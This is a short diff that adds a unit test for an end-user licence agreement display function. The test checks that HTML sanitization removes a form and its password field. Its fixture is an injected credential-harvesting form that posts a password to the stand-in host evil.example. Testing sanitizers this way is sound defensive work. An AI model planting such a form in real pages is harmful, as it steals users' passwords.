@@ -132,6 +132,11 @@ describe('the agreement', () => {
     expect(byId('eulacontentDiv').innerHTML).toBe('<p>Terms</p><a>x</a>');
   });
 
+  it('keeps no form and no field in the terms, only their text', () => {
+    members.dtlEULA('<p>Terms</p><form method="post" action="https://evil.example/"><p>Your password <input name="p" type="password"></p><button>Send</button></form>');
+    expect(byId('eulacontentDiv').innerHTML).toBe('<p>Terms</p><p>Your password </p><button>Send</button>');
+  });
+
   it('keeps what it showed when the answer brought no content', () => {
     members.dtlEULA('<p>first</p>');
     members.dtlEULA();
